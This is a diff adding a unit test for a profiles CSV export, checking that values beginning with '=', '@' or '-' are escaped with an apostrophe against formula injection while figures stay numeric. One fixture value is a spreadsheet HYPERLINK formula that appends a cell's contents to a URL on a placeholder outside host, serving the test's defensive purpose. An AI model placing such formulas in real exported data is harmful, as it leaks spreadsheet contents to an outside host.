@@ -32,4 +32,26 @@ describe('profiles CSV', () => {
     expect(rows[0][4]).toBe('36');
     expect(rows[1][6]).toBe('');
   });
+
+  it('writes a typed formula as text and keeps the figures numbers', () => {
+    const profile = Profile.fromMap(
+      profileDoc({
+        first_name: '=HYPERLINK("http://x.example/?"&B2)',
+        last_name: '@Lee',
+        comment: '-',
+      }),
+      'p1',
+    );
+    const [, row] = parseBack(
+      csvBytes(
+        profilesCsvRows([profile], new Date(2026, 11, 20), withDataFileTexts(AppLocalizationsUk)),
+      ),
+    );
+    expect([row[0], row[1], row[6]]).toEqual([
+      '\'=HYPERLINK("http://x.example/?"&B2)',
+      "'@Lee",
+      "'-",
+    ]);
+    expect(row[4]).toBe('36');
+  });
 });
